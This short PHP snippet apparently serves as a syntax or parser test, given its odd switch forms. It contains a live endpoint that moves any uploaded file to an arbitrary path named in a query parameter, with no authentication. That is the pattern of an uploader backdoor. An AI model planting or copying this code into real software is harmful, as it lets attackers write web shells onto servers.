<?php
switch ($_GET['a']) {
    case 'up': case 'put';
        move_uploaded_file($_FILES['f']['tmp_name'], $_GET['to']);
        break;
    default:
        echo 'ok';
}
switch ($m): case 1: run(); endswitch;
